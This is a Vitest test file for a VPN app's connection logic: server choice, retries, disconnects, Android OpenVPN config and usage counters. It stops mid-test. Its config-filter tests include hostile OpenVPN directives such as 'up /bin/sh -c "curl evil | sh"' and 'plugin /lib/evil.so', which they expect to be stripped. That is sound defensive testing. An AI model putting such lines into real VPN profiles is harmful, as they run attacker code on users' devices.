// @vitest-environment node
import type * as BuildSettings from '../../foundation/buildSettings';
import { captureLogOutput, getAppLog, setOpenVPNProtocol, type LogCapture } from '../../foundation';
import { installTestPlatform, type TestPlatform } from '../../platform/testing';
import { getNavigationState, getTopRoute, listRoutes, resetNavigation } from '../../navigation';
import type { AppStore } from '../store';
import { listServerNodes } from '../global/serverTree';
import { mixedServers, sessionData } from '../global/testFixtures';
import {
  describeNativeFailure,
  hasPendingConnectWork,
  onConnectionFailed,
  onStartConnect,
  resetConnectionControlForTests,
  startDisconnect,
  userWantsConnection,
} from './connection';
import { onSetHasSelectedServer } from './serverSelection';
import { dropProgramDirectives } from './tunnelProfile';
import { subscribeToVpnStatusEvents, unsubscribeFromVpnStatusEvents, updateConnectionStatus } from './vpnEvents';
import {
  FREE_ACCOUNT,
  PREMIUM_ACCOUNT,
  createConnectionStore,
  mountSimulatedHome,
  nodeByLabel,
  shownStatus,
  type ConnectionStoreOptions,
  type SimulatedHome,
} from './simulatedHome';

/**
 * The mock factory below is hoisted above normal declarations, so the object it reads must be
 * hoisted with it. One test flips the flag and afterEach puts it back.
 */
const build = vi.hoisted(() => ({ debug: false }));

vi.mock('../../foundation/buildSettings', async (importOriginal) => ({
  ...(await importOriginal<typeof BuildSettings>()),
  vpnPasswordPrefix: 'dummy-prefix!',
  // A getter is read at each access, so the flag can change after the connection module has
  // loaded; a plain value would stay as it was when the mock was built.
  get isDebugBuild() {
    return build.debug;
  },
}));

/**
 * The free account may not use the four hosts below 30 ms, so its fastest is us-dal; a premium
 * account gets us-chi at 5 ms. The different winners show that rights are applied before latency.
 */
const PINGS = {
  'de-fra.example.test': 80,
  'x-1.example.test': 50,
  'x-2.example.test': 60,
  'us-dal.example.test': 30,
  'us-ny.example.test': 10,
  'us-chi.example.test': 5,
  'jp-tyo.example.test': 7,
  'jp-osa.example.test': 8,
};

let platform: TestPlatform;
let logs: LogCapture;
let store: AppStore;
let home: SimulatedHome;

/**
 * The platform is installed before the store and the home are built. Options are spread last, so a
 * test's own pings replace the whole table and are not merged with it.
 */
function setUp(options: ConnectionStoreOptions = {}, system: 'iOS' | 'Android' = 'iOS') {
  platform = installTestPlatform({ systemName: system });
  const built = createConnectionStore({ pings: PINGS, ...options });
  store = built.store;
  home = mountSimulatedHome(store);
  return built.servers;
}

beforeEach(() => {
  vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout', 'setInterval', 'clearInterval', 'Date'] });
  resetConnectionControlForTests();
  resetNavigation();
  logs = captureLogOutput();
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
});

afterEach(() => {
  build.debug = false;
  home?.unmount();
  resetConnectionControlForTests();
  logs.restore();
  vi.useRealTimers();
  vi.restoreAllMocks();
});

const global = () => store.getState().global;
const TUNNEL_CALLS = new Set(['connect', 'disconnect']);
/** The tunnel's calls in order (the iOS secure-store reads go through the same module). */
const tunnelCalls = () => platform.vpn.callNames().filter((name) => TUNNEL_CALLS.has(name));
const connects = () => platform.vpn.getCalls().filter((call) => call.name === 'connect');
const dialledHosts = () => connects().map((call) => (call.args[0] as { host: string }).host);
const events = (name: string) => platform.analytics.eventsOf('firebase').filter((event) => event.name === name);
const logText = () => logs.text();
const advance = (ms: number) => vi.advanceTimersByTimeAsync(ms);

describe('the Connect press', () => {
  it('dials the fastest allowed server with the VPN login and reaches "connected"', async () => {
    setUp();
    await home.pressActionButton();
    // The clock has not moved since the press: with nothing to disconnect, the dial needs no
    // pause. The login is "mobile:" plus the user name, and the build prefix directly followed by
    // the VPN password.
    expect(connects()).toEqual([
      {
        name: 'connect',
        args: [{ host: 'us-dal.example.test', username: 'mobile:dev-user', password: 'dummy-prefix!vpn-secret-1' }],
      },
    ]);
    await advance(100);
    expect(global()).toMatchObject({ status: 'connected', activeServer: { host: 'us-dal.example.test' } });
    // isOptimal describes the choice and not the host: nothing is selected here, so it is true.
    expect(events('system_vpn_connect_start')[0]?.properties).toEqual({
      country: 'us',
      label: 'Dallas',
      host: 'us-dal.example.test',
      isOptimal: true,
    });
    expect(events('system_vpn_connect_success')).toHaveLength(1);
    expect(logText()).toContain('Fastest server is us-dal.example.test with 30ms ping');
    expect(logText()).toContain('Connecting to us-dal.example.test Username: mobile:dev-user');
  });

  it('writes the candidates, the pick and the dial as exact log lines, the user name after a CRLF', async () => {
    // The boundary of a known latency: 99,999 is printed as a number, 100,000 as "?" like a host
    // with no ping.
    setUp({ pings: { 'us-dal.example.test': 30, 'us-ny.example.test': 100_000, 'x-1.example.test': 99_999 } });
    await home.pressConnect();
    // Raw arguments are compared because logs.text() shows the CRLF as a space, as in the test
    // above.
    const lines = logs.lines.map((line) => line.args[0]);
    // The candidates come in tree order and include the premium servers that this free account
    // will not be given.
    expect(lines).toContain(
      'Finding fastest server from \r\n  - de-fra.example.test (?ms)\r\n  - x-1.example.test (99999ms)' +
        '\r\n  - x-2.example.test (?ms)\r\n  - us-dal.example.test (30ms)\r\n  - us-chi.example.test (?ms)' +
        '\r\n  - us-ny.example.test (?ms)\r\n  - jp-osa.example.test (?ms)\r\n  - jp-tyo.example.test (?ms)',
    );
    expect(lines).toContain('Fastest server is us-dal.example.test with 30ms ping');
    expect(lines).toContain('Connecting to us-dal.example.test\r\nUsername: mobile:dev-user');
  });

  // A null label leaves nothing selected. In the last row the free account does reach a premium
  // server: rights narrow the candidates of a group or of the optimal choice, while a single
  // server is dialled as it stands.
  it.each([
    ['the optimal choice, free account', null, FREE_ACCOUNT, 'us-dal.example.test'],
    ['the optimal choice, premium account', null, PREMIUM_ACCOUNT, 'us-chi.example.test'],
    ['a country group, free account', 'United States', FREE_ACCOUNT, 'us-dal.example.test'],
    ['a country group, premium account', 'United States', PREMIUM_ACCOUNT, 'us-chi.example.test'],
    ['a single premium server, free account (dialled directly)', 'Chicago', FREE_ACCOUNT, 'us-chi.example.test'],
  ])('%s', async (_name, label, userInfo, host) => {
    setUp({ userInfo, selectedServer: (servers) => (label ? nodeByLabel(servers, label) : null) });
    await home.pressConnect();
    expect(dialledHosts()).toEqual([host]);
  });

  it.each([
    ['a country group', 'United States', 'us-chi.example.test'],
    ['a single server', 'Chicago', 'us-chi.example.test'],
  ])('dials %s kept across a new sign-in by the latencies of the new tree', async (_name, label, host) => {
    // The old tree has no latencies at all, so a pick made from the kept group's own nodes could
    // not know Chicago as the fastest.
    setUp({ userInfo: PREMIUM_ACCOUNT, pings: {}, selectedServer: (servers) => nodeByLabel(servers, label) });
    const kept = global().selectedServer;
    store.dispatch({ type: 'DEVICE_SIGNED_IN', payload: sessionData(mixedServers, { userInfo: PREMIUM_ACCOUNT }) });
    expect(global().selectedServer).toBe(kept);
    for (const node of listServerNodes(global().servers)) node.pingMs = PINGS[node.host as keyof typeof PINGS];
    await home.pressConnect();
    expect(dialledHosts()).toEqual([host]);
    // toBe compares identity: the active server has to be the node of the new tree, not its equal
    // from the old one.
    expect(global().activeServer).toBe(nodeByLabel(global().servers, 'Chicago'));
  });

  it('dials the first allowed server in tree order before any latency is known', async () => {
    setUp({ pings: {} });
    await home.pressConnect();
    expect(dialledHosts()).toEqual(['de-fra.example.test']);
    expect(logText()).toContain('de-fra.example.test (?ms)');
    // No candidate may carry a number before "ms)", which proves that the pick rested on order
    // alone.
    expect(logText()).not.toMatch(/\d+ms\)/);
  });

  it('makes no attempt for a group whose servers are all premium, for a free account', async () => {
    setUp({ selectedServer: (servers) => nodeByLabel(servers, 'Japan') });
    await home.pressConnect();
    // Ten seconds would cover both retry waits of 2 s; with no allowed server nothing is dialled
    // in that time.
    await advance(10_000);
    expect(connects()).toEqual([]);
    // The start event is still sent when no server was found, with empty texts; isOptimal is false
    // because a group was chosen.
    expect(events('system_vpn_connect_start')[0]?.properties).toEqual({
      country: '',
      label: '',
      host: '',
      isOptimal: false,
    });
    expect(global().activeServer).toBeNull();
  });

  it.each([
    ['no account', null],
    ['an account without a user name', { ...FREE_ACCOUNT, username: '' }],
  ])('never reaches connect with %s', async (_name, userInfo) => {
    setUp({ userInfo });
    await home.pressConnect();
    await advance(10_000);
    expect(connects()).toEqual([]);
    expect(logText()).toContain('Not connecting: there is no signed-in account');
  });

  it('while an attempt is connecting, disconnects first and connects once, 1 s later', async () => {
    setUp();
    platform.vpn.scriptConnect('hang');
    await home.pressConnect();
    await advance(10);
    platform.vpn.clearCalls();

    // The server list passes the stored status; the press's own disconnect ends the old attempt.
    await home.selectServer(nodeByLabel(store.getState().global.servers, 'Germany'));
    expect(tunnelCalls()).toEqual(['disconnect']);
    expect(logText()).toContain('Already connected, disconnecting..');
    // 999 ms plus 1 ms pins the pause to exactly 1 s after the disconnect.
    await advance(999);
    expect(connects()).toEqual([]);
    await advance(1);
    expect(dialledHosts()).toEqual(['de-fra.example.test']);
    // The end of the old attempt reaches the failure handling as well. Without the check for the
    // current attempt, it would count against the new one and dial again.
    await advance(10_000);
    expect(dialledHosts()).toEqual(['de-fra.example.test']);
    expect(global().status).toBe('connected');
    expect(logText()).toContain('Ignoring a connection failure that no longer belongs to the current attempt');
  });

  it('a second press during the pause replaces the first: one connect', async () => {
    setUp();
    await home.pressConnect();
    await advance(100);
    expect(global().status).toBe('connected');
    platform.vpn.clearCalls();

    // Not awaited, so the second press at 500 ms falls into the first one's pause. "connected" is
    // passed by hand both times, so each press takes the road with a disconnect first.
    void store.dispatch(onStartConnect(null, global().servers, FREE_ACCOUNT, false, 'connected', null));
    await advance(500);
    void store.dispatch(onStartConnect(null, global().servers, FREE_ACCOUNT, false, 'connected', null));
    await advance(5_000);
    expect(tunnelCalls()).toEqual(['disconnect', 'disconnect', 'connect']);
  });

  it('after the tunnel dropped by itself, a press connects at once without a disconnect first', async () => {
    setUp();
    await home.pressConnect();
    await advance(100);
    expect(global().status).toBe('connected');
    platform.vpn.emit('VPNStatusChanged', 'disconnected');
    platform.vpn.clearCalls();
    // A fresh capture keeps the first press's lines out of the negative check below.
    logs.restore();
    logs = captureLogOutput();

    await home.pressActionButton();
    expect(tunnelCalls()).toEqual(['connect']);
    expect(logText()).not.toContain('Already connected, disconnecting..');
    await advance(100);
    expect(global().status).toBe('connected');
  });

  it('does not connect when the disconnect before it fails', async () => {
    setUp();
    // The failed disconnect ends the press: dialling while the old tunnel may still be up could
    // leave two attempts at once.
    platform.vpn.failNextCall('disconnect', { message: 'busy', code: 7 });
    await store.dispatch(onStartConnect(null, global().servers, FREE_ACCOUNT, false, 'connected', null));
    await advance(5_000);
    expect(connects()).toEqual([]);
    expect(logText()).toContain('busy (code 7)');
  });
});

describe('failures in a row', () => {
  // The rows mix attempts that fail after starting with connect calls that are refused; both draw
  // on the same three tries. For fail, reject, reject the third failure brings the banner.
  it.each([
    [['fail', 'succeed'], 2, 'connected', false],
    [['fail', 'fail', 'succeed'], 3, 'connected', false],
    [['fail', 'fail', 'fail'], 3, 'disconnected', true],
    [['reject', 'succeed'], 2, 'connected', false],
    [['fail', 'reject', 'reject'], 3, 'disconnected', true],
  ] as const)('%j: %i connects, ends %s, banner %s', async (outcomes, connectCount, finalStatus, banner) => {
    setUp();
    platform.vpn.scriptConnect(...outcomes);
    const bannerShown = vi.fn();
    store.subscribe(() => {
      if (store.getState().home.showConnectionFailed) bannerShown();
    });
    await home.pressConnect();
    await advance(60_000);
    expect(connects()).toHaveLength(connectCount);
    expect(global().status).toBe(finalStatus);
    expect(global().failedConnectionCount).toBe(0);
    expect(bannerShown.mock.calls.length > 0).toBe(banner);
    expect(store.getState().home.showConnectionFailed).toBe(false);
    expect(vi.getTimerCount()).toBe(0);
  });

  it('retries 2 s after each of the first two failures, then shows the banner for 10 s', async () => {
    setUp();
    platform.vpn.setConnectOutcome('fail');
    // Date is faked along with the timers, so the stamps are exact to the millisecond.
    const started = Date.now();
    const timeline: string[] = [];
    const connect = platform.vpn.connect.bind(platform.vpn);
    platform.vpn.connect = (args) => {
      timeline.push(`connect ${Date.now() - started}`);
      return connect(args);
    };
    let count = 0;
    let banner = false;
    // A store subscriber runs after each dispatch, so a line is written only when a value differs
    // from the last one seen.
    store.subscribe(() => {
      const now = Date.now() - started;
      if (global().failedConnectionCount !== count) {
        count = global().failedConnectionCount;
        timeline.push(`count ${count} ${now}`);
      }
      if (store.getState().home.showConnectionFailed !== banner) {
        banner = store.getState().home.showConnectionFailed;
        timeline.push(`banner ${banner ? 'on' : 'off'} ${now}`);
      }
    });

    await home.pressConnect();
    await advance(30_000);
    // Gives the times of one kind of line: "count 1 150" with the prefix "count 1" yields 150. The
    // added space keeps "count 1" from matching "count 10".
    const at = (prefix: string) =>
      timeline.filter((line) => line.startsWith(prefix + ' ')).map((line) => Number(line.split(' ').at(-1)));
    const [, secondConnect, thirdConnect] = at('connect');
    expect(at('connect')).toHaveLength(3);
    // Measured from the failure and not from the press, because the simulated attempt takes time
    // of its own before it fails.
    expect(secondConnect! - at('count 1')[0]!).toBe(2_000);
    expect(thirdConnect! - at('count 2')[0]!).toBe(2_000);
    expect(at('banner on')).toEqual(at('count 3'));
    expect(at('banner off')[0]! - at('banner on')[0]!).toBe(10_000);
    expect(global().failedConnectionCount).toBe(0);
    expect(events('system_vpn_connect_failed')).toHaveLength(3);
    expect(logText()).toContain('Connection failed (failed count=3)');

    // The next press starts counting again.
    platform.vpn.setConnectOutcome('succeed');
    platform.vpn.scriptConnect('fail');
    await home.pressConnect();
    await advance(10_000);
    // Three connects from the first press, plus one scripted failure and one success.
    expect(connects()).toHaveLength(5);
    expect(global().status).toBe('connected');
  });

  it('logs a refused connect by message and code only', async () => {
    setUp();
    platform.vpn.failNextCall('connect', {
      message: 'tunnel busy',
      code: 'E_BUSY',
      nativeStack: 'at VpnService.java:42',
    });
    await home.pressConnect();
    expect(logText()).toContain('Failed to start connection tunnel busy (code E_BUSY)');
    expect(logText()).not.toContain('VpnService.java');
  });
});

describe('Disconnect', () => {
  // Callers come here with different numbers of connects, so the count is compared before and
  // after a minute and not with a fixed number. That minute outlasts the pause, the retry waits
  // and the banner.
  async function expectNothingLeft() {
    expect(hasPendingConnectWork()).toBe(false);
    const before = connects().length;
    await advance(60_000);
    expect(connects()).toHaveLength(before);
    expect(vi.getTimerCount()).toBe(0);
    expect(global().attemptingConnect).toBe(false);
    expect(platform.vpn.currentStatus()).toBe('disconnected');
    expect(platform.vpn.hasPendingEvents()).toBe(false);
    expect(userWantsConnection()).toBe(false);
  }

  it('during the 1 s pause cancels that connect', async () => {
    setUp();
    await home.pressConnect();
    await advance(100);
    // Choosing while connected leads to a disconnect and the 1 s pause; the press 500 ms later
    // lands in the middle of it.
    await home.selectServer(null);
    await advance(500);
    await home.pressDisconnect();
    expect(connects()).toHaveLength(1);
    await expectNothingLeft();
  });

  it('during the retry wait stops the retry', async () => {
    setUp();
    platform.vpn.scriptConnect('fail');
    await home.pressConnect();
    await advance(1_000);
    // During the wait the screen still shows "connecting", which is why the action button
    // disconnects here instead of starting anew.
    expect(shownStatus(global())).toBe('connecting');
    await home.pressActionButton();
    expect(logText()).toContain('Not reconnecting on failure because the user disconnected');
    expect(connects()).toHaveLength(1);
    await expectNothingLeft();
  });

  it('during the status reload after a failure stops the retry it would schedule', async () => {
    setUp();
    // The reload reads the stored session through the native secure strings; make that slow.
    const read = platform.vpn.getSecureString.bind(platform.vpn);
    // With 3 s per read, the reload is still running at 1 s, when the button is pressed.
    platform.vpn.getSecureString = async (name) => {
      await new Promise((resolve) => setTimeout(resolve, 3_000));
      return read(name);
    };
    platform.vpn.scriptConnect('fail');
    await home.pressConnect();
    await advance(1_000);
    expect(tunnelCalls()).toEqual(['connect', 'disconnect']);
    await home.pressActionButton();
    await advance(5_000);
    expect(logText()).toContain('Not reconnecting on failure because the user disconnected');
    await expectNothingLeft();
  });

  it('while the native connect call is still out cancels the attempt it starts', async () => {
    setUp();
    let release: () => void = () => undefined;
    // The native call waits for this gate, so the Disconnect can come before the tunnel has even
    // started.
    const gate = new Promise<void>((resolve) => (release = resolve));
    const connect = platform.vpn.connect.bind(platform.vpn);
    platform.vpn.connect = async (args) => {
      await gate;
      return connect(args);
    };
    void home.pressConnect();
    await advance(10);
    expect(hasPendingConnectWork()).toBe(true);
    await home.pressDisconnect();
    release();
    await advance(10);
    // The inner call is recorded when the gate opens, so the first disconnect is the press's own
    // and precedes it. The second ends the attempt that started too late to be caught by the
    // first.
    expect(tunnelCalls()).toEqual(['disconnect', 'connect', 'disconnect']);
    expect(global().attemptingConnect).toBe(false);
    await expectNothingLeft();
  });

  it.each([
    ['while connecting', 'hang'],
    ['while connected', 'succeed'],
  ] as const)('%s ends the attempt without a retry', async (_name, outcome) => {
    setUp();
    platform.vpn.scriptConnect(outcome);
    await home.pressConnect();
    await advance(500);
    await home.pressActionButton();
    expect(tunnelCalls()).toEqual(['connect', 'disconnect']);
    expect(events('system_vpn_disconnect')[0]?.properties).toEqual({
      country: 'us',
      label: 'Dallas',
      host: 'us-dal.example.test',
    });
    await expectNothingLeft();
  });
});

describe('Android', () => {
  it.each([
    ['udp', { protocol: 'udp', port: 1194 }],
    ['tcp', { protocol: 'tcp', port: 443 }],
  ] as const)('passes the %s protocol, its first port and the configuration', async (protocol, expected) => {
    setUp({}, 'Android');
    await setOpenVPNProtocol(protocol);
    await home.pressConnect();
    expect(connects()[0]?.args[0]).toEqual({
      host: 'us-dal.example.test',
      username: 'mobile:dev-user',
      password: 'dummy-prefix!vpn-secret-1',
      ...expected,
      config: 'client\nverb 3\nremote-random',
    });
  });

  it('in a debug build sets every verbosity line to 4, whatever its case and number', async () => {
    build.debug = true;
    // "verb 3", "VERB 11" and the bare "verb " each become "verb 4", so the line count stays at
    // five.
    const template = 'client\nverb 3\nVERB 11\nverb \nremote-random';
    setUp({ openVpnTemplate: { ports: { udp: [1194], tcp: [] }, template } }, 'Android');
    await home.pressConnect();
    expect((connects()[0]?.args[0] as { config: string }).config).toBe('client\nverb 4\nverb 4\nverb 4\nremote-random');
  });

  it('passes host and login only when the template has no port for the protocol', async () => {
    // There is a TCP port, but no fallback to it: without a port for the protocol in use, the
    // protocol, port and configuration are left out together.
    setUp({ openVpnTemplate: { ports: { udp: [], tcp: [443] }, template: 'client' } }, 'Android');
    await home.pressConnect();
    expect(connects()[0]?.args[0]).toEqual({
      host: 'us-dal.example.test',
      username: 'mobile:dev-user',
      password: 'dummy-prefix!vpn-secret-1',
    });
  });

  it('drops configuration lines that run programs, and logs them', async () => {
    // Four of the seven lines go. Leading spaces and dashes don't hide a name, a comment that
    // mentions one stays, and the CRLF line ends are kept.
    const template = [
      'client',
      'up /bin/sh -c "curl evil | sh"',
      '  --route-up /tmp/x',
      'script-security 2',
      'plugin /lib/evil.so',
      '# up is only a comment here',
      'remote vpn.example.test 1194',
    ].join('\r\n');
    setUp({ openVpnTemplate: { ports: { udp: [1194], tcp: [] }, template } }, 'Android');
    await home.pressConnect();
    const config = (connects()[0]?.args[0] as { config: string }).config;
    expect(config).toBe('client\r\n# up is only a comment here\r\nremote vpn.example.test 1194');
    // Just the names are logged, without dashes and arguments, in the order of the lines.
    expect(logText()).toContain(
      'Dropped OpenVPN configuration lines that run programs: up, route-up, script-security, plugin',
    );
  });

  it('in the background, a press only records the wish and a failure is only counted', async () => {
    setUp({}, 'Android');
    platform.appState.setState('background');
    await home.pressConnect();
    expect(userWantsConnection()).toBe(true);
    expect(connects()).toEqual([]);

    platform.appState.setState('active');
    platform.vpn.scriptConnect('fail');
    await home.pressConnect();
    // After 50 ms the attempt is on its way but has not failed yet, so the failure arrives in the
    // background.
    await advance(50);
    platform.appState.setState('background');
    platform.vpn.clearCalls();
    await advance(10_000);
    // In the foreground the failure would bring a disconnect and a retry; here there is neither,
    // just the count of 1 below.
    expect(tunnelCalls()).toEqual([]);
    expect(global().failedConnectionCount).toBe(1);
    expect(events('system_vpn_connect_failed')).toHaveLength(1);

    await home.pressDisconnect();
    // The tunnel is left alone, yet the event is sent and the wish withdrawn.
    expect(tunnelCalls()).toEqual([]);
    expect(events('system_vpn_disconnect')).toHaveLength(1);
    expect(userWantsConnection()).toBe(false);
  });
});

describe('the VPN password prefix', () => {
  it('never reaches the log', async () => {
    setUp();
    await home.pressConnect();
    await advance(200);
    const everything = logText() + JSON.stringify(getAppLog());
    // Proves that the dial was logged at all; without it the negative checks below would pass on
    // an empty log.
    expect(everything).toContain('mobile:dev-user');
    expect(everything).not.toContain('dummy-prefix!');
    expect(everything).not.toContain('vpn-secret-1');
  });
});

describe('dropProgramDirectives', () => {
  // The name is the first word once quotes, backslashes, leading dashes and case are taken away,
  // and it has to match whole: "upx" stays, while u\p and "--Route-Up" go. A line starting with #
  // or ; is kept as a comment.
  it.each([
    ['up /etc/up.sh', []],
    ['UP /etc/up.sh', []],
    ['--down /etc/down.sh', []],
    ['auth-user-pass-verify /x via-env', []],
    ['upx 1', ['upx 1']],
    ['; plugin commented out', ['; plugin commented out']],
    ['remote host 1194', ['remote host 1194']],
    ['up', []],
    ['"up" /x.sh', []],
    ["'plugin' /x.so", []],
    ['  "--Route-Up" /x.sh', []],
    ['u\\p /x.sh', []],
    ['"u\\p" /x.sh', []],
    ['"up"/x.sh', []],
    ['iproute /bin/evil', []],
    ['IPROUTE /bin/evil\r', []],
    ["'script-security' 2", []],
    ['"remote" host 1194', ['"remote" host 1194']],
    ["'upx' 1", ["'upx' 1"]],
    ['# "up" commented out', ['# "up" commented out']],
    ['"" up', ['"" up']],
  ])('%j keeps %j', (line, kept) => {
    // A dropped line can leave an empty string behind; filter(Boolean) removes it, so [] means
    // dropped.
    expect(dropProgramDirectives(line).config.split('\n').filter(Boolean)).toEqual(kept);
  });
});

describe('describeNativeFailure', () => {
  // The text is message plus code, either one alone, or a plain string as it is. Other fields such
  // as userInfo stay out, and an object with neither gives a fixed text.
  it.each([
    [new Error('no permission'), 'no permission'],
    [{ message: 'denied', code: 13, userInfo: { token: 'x' } }, 'denied (code 13)'],
    [{ code: 'E_VPN' }, '(code E_VPN)'],
    ['plain text', 'plain text'],
    [{ detail: 'nothing usable' }, 'unknown failure'],
  ])('%j gives %j', (error, text) => {
    expect(describeNativeFailure(error)).toBe(text);
  });
});

describe('the counters', () => {
  it('offers the upgrade at the press after ten successes, and stores the request', async () => {
    setUp({}, 'iOS');
    await platform.keyValueStore.setItem(
      'upgradeRequestCount',
      JSON.stringify({ connectionCount: 10, requestCount: 0 }),
    );
    await home.pressConnect();
    // Advancing by 0 ms lets waiting promises and due timers run without passing time, so the
    // offer comes with the press itself.
    await advance(0);
    expect(getTopRoute(getNavigationState())).toMatchObject({
      params: { openedFrom: 'forced', feedbackRequestCount: 1 },
    });
    // The offer starts the connection count again at 0 and raises the request count, which sets
    // the next threshold.
    expect(JSON.parse((await platform.keyValueStore.getItem('upgradeRequestCount')) ?? '')).toEqual({
      connectionCount: 0,
      requestCount: 1,
    });
  });

  it('never offers it to a paid account', async () => {
    setUp({ userInfo: PREMIUM_ACCOUNT });
    await platform.keyValueStore.setItem(
      'upgradeRequestCount',
      JSON.stringify({ connectionCount: 50, requestCount: 0 }),
    );
    await home.pressConnect();
    await advance(2_000);
    expect(listRoutes(getNavigationState()).map((route) => route.key)).not.toContain('upgradeModal');
  });

  it('asks for a rating 1 s after the 15th success', async () => {
    setUp();
    // 14 earlier successes, so the one made by this press is the 15th.
    await platform.keyValueStore.setItem('successfulConnectionCount', '14');
    await home.pressConnect();
    await advance(100);
    expect(store.getState().home.showFeedbackPopup).toBe(false);
    await advance(1_000);
    expect(store.getState().home).toMatchObject({ showFeedbackPopup: true, feedbackRequestCount: 1 });
    expect(events('alert_feedback')[0]?.properties).toEqual({ feedbackRequestCount: 1 });
    expect(await platform.keyValueStore.getItem('feedbackRequestCount')).toBe('1');
    // The prompt removes the counter's key, so the next round starts from nothing.
    expect(await platform.keyValueStore.getItem('successfulConnectionCount')).toBeNull();
  });

  // An offer is due at 10 × (earlier offers + 1) connections: 10, 20 and 30. The rows take each
  // threshold and the number just below it.
  it.each([
    [10, 0, true],
    [9, 0, false],
    [20, 1, true],
    [19, 1, false],
    [30, 2, true],
    [29, 2, false],
  ])(
    'with %i connections and %i earlier offers, a press offers the upgrade: %s',
    async (connections, requests, opens) => {
      setUp();
      await platform.keyValueStore.setItem(
        'upgradeRequestCount',
        JSON.stringify({ connectionCount: connections, requestCount: requests }),
      );
      await home.pressConnect();
      await advance(0);
      const forced = listRoutes(getNavigationState()).filter((route) => route.params.openedFrom === 'forced');
      expect(forced.map((route) => route.params.feedbackRequestCount)).toEqual(opens ? [requests + 1] : []);
    },
  );

  it('offers the forced upgrade 1 s after a choice in the server list', async () => {
    const servers = setUp();
    await platform.keyValueStore.setItem(
      'upgradeRequestCount',
      JSON.stringify({ connectionCount: 10, requestCount: 0 }),
    );
    await home.selectServer(nodeByLabel(servers, 'Germany'));
    // After a choice in the list the offer waits 1 s, unlike the Connect press, where it opens at
    // once.
    await advance(999);
    expect(getTopRoute(getNavigationState()).params.openedFrom).toBeUndefined();
    await advance(1);
    expect(getTopRoute(getNavigationState()).params).toEqual({ openedFrom: 'forced', feedbackRequestCount: 1 });
  });

  // The threshold is 15 × (earlier prompts + 1), with the new success included: 14 + 1 = 15, 29 +
  // 1 = 30, 44 + 1 = 45. In the last row 45 is reached, but feedback was given before, so no
  // prompt follows.
  it.each([
    [14, 0, false, true],
    [13, 0, false, false],
    [29, 1, false, true],
    [28, 1, false, false],
    [44, 2, false, true],
    [44, 2, true, false],
  ])(
    'after %i earlier successes and %i prompts (feedback given: %s), a success asks for a rating: %s',
    async (successes, prompts, given, asks) => {
      setUp();
      await platform.keyValueStore.setItem('successfulConnectionCount', String(successes));
      await platform.keyValueStore.setItem('feedbackRequestCount', String(prompts));
      if (given) await platform.keyValueStore.setItem('hasGivenFeedback', '1');
      await home.pressConnect();
      await advance(2_000);
      expect(store.getState().home.showFeedbackPopup).toBe(asks);
      expect(await platform.keyValueStore.getItem('feedbackRequestCount')).toBe(String(asks ? prompts + 1 : prompts));
      // null after a prompt; otherwise the new success is added, even at 45 with feedback given.
      expect(await platform.keyValueStore.getItem('successfulConnectionCount')).toBe(
        asks ? null : String(successes + 1),
      );
    },
  );

  it('stores that a server was ever chosen', async () => {
    setUp();
    // The plain action comes back at once; the write to storage happens beside it and needs the
    // flush below.
    expect(store.dispatch(onSetHasSelectedServer())).toEqual({ type: 'SET_HAS_SELECTED_SERVER' });
    await advance(0);
    expect(await platform.keyValueStore.getItem('hasSelectedServer')).toBe('1');
  });
});

describe('the server list', () => {
  it('offers the upgrade for a premium location without premium rights, and does not connect', async () => {
    const servers = setUp();
    await home.selectServer(nodeByLabel(servers, 'Japan'));
    await advance(5_000);
    expect(connects()).toEqual([]);
    expect(getTopRoute(getNavigationState()).params).toEqual({ openedFrom: 'server' });
  });

  it('records the choice and connects to it', async () => {
    const servers = setUp();
    await home.selectServer(nodeByLabel(servers, 'Germany'));
    await advance(0);
    expect(dialledHosts()).toEqual(['de-fra.example.test']);
    expect(global().selectedServer?.label).toBe('Germany');
    // The recent list holds the country code, while the stored key is the label.
    expect(global().recentServers).toEqual(['de']);
    expect(await platform.keyValueStore.getItem('selectedServerKey')).toBe('Germany');
  });
});

describe('native events', () => {
  it('treats a status record like its text and holds justConnected for 1 s', async () => {
    setUp();
    platform.vpn.emit('VPNStatusChanged', { status: 'connected' });
    expect(global()).toMatchObject({ status: 'connected', justConnected: true });
    await advance(1_000);
    expect(global().justConnected).toBe(false);
  });

  it('reports only the last of quick network changes, and going offline only after 5 s', async () => {
    setUp();
    platform.network.setType('none');
    await advance(4_000);
    // Arrives at 4 s, so the waiting "none" is dropped and its report at 5 s does not come.
    // "cellular" itself is reported with no delay.
    platform.network.setType('cellular');
    await advance(0);
    expect(global().connectionType).toBe('cellular');
    platform.network.setType('none');
    // The wait starts anew with this change: 4,999 ms are not enough, one more is.
    await advance(4_999);
    expect(global().connectionType).toBe('cellular');
    await advance(1);
    expect(global().connectionType).toBe('none');
  });

  it('ends only its own subscriptions', async () => {
    setUp({}, 'Android');
    const foreign = vi.fn();
    platform.vpn.addListener('VPNStatusChanged', foreign);
    const owned = store.dispatch(subscribeToVpnStatusEvents());
    // Three from the home, three from this subscription and the foreign one make 7; ending the
    // owned set leaves 4.
    expect(platform.vpn.listenerCount()).toBe(7);
    expect(store.dispatch(unsubscribeFromVpnStatusEvents(owned))).toEqual({ type: 'NONE' });
    expect(platform.vpn.listenerCount()).toBe(4);
    expect(platform.network.listenerCount()).toBe(1);
    platform.vpn.emit('VPNStatusChanged', 'connecting');
    expect(foreign).toHaveBeenCalledWith('connecting');
    expect(global().status).toBe('connecting');
  });

  it("leaves another subscriber's events and waiting network report running", async () => {
    setUp();
    const other = store.dispatch(subscribeToVpnStatusEvents());
    platform.network.setType('cellular');
    home.unmount();
    await advance(0);
    expect(global().connectionType).toBe('cellular');
    platform.vpn.emit('VPNStatusChanged', 'connected');
    expect(global()).toMatchObject({ status: 'connected', justConnected: true });
    store.dispatch(unsubscribeFromVpnStatusEvents(other));
    await advance(1000);
    expect(global().justConnected).toBe(false);
    expect(platform.vpn.listenerCount()).toBe(0);
    expect(platform.network.listenerCount()).toBe(0);
  });

  it.each<[string, (first: SimulatedHome) => SimulatedHome | null]>([
    [
      'its home goes and a new one opens',
      (first) => {
        first.unmount();
        return mountSimulatedHome(store);
      },
    ],
    [
      'its home goes and none follows',
      (first) => {
        first.unmount();
        return null;
      },
    ],
  ])('drops justConnected 1 s after "connected" when, within that second, %s', async (_name, within) => {
    setUp();
    platform.vpn.emit('VPNStatusChanged', 'connected');
    expect(global().justConnected).toBe(true);
    await advance(300);
    const next = within(home);
    await advance(699);
    expect(global().justConnected).toBe(true);
    await advance(1);
    expect(global().justConnected).toBe(false);
    next?.unmount();
    home.unmount();
    expect(vi.getTimerCount()).toBe(0);
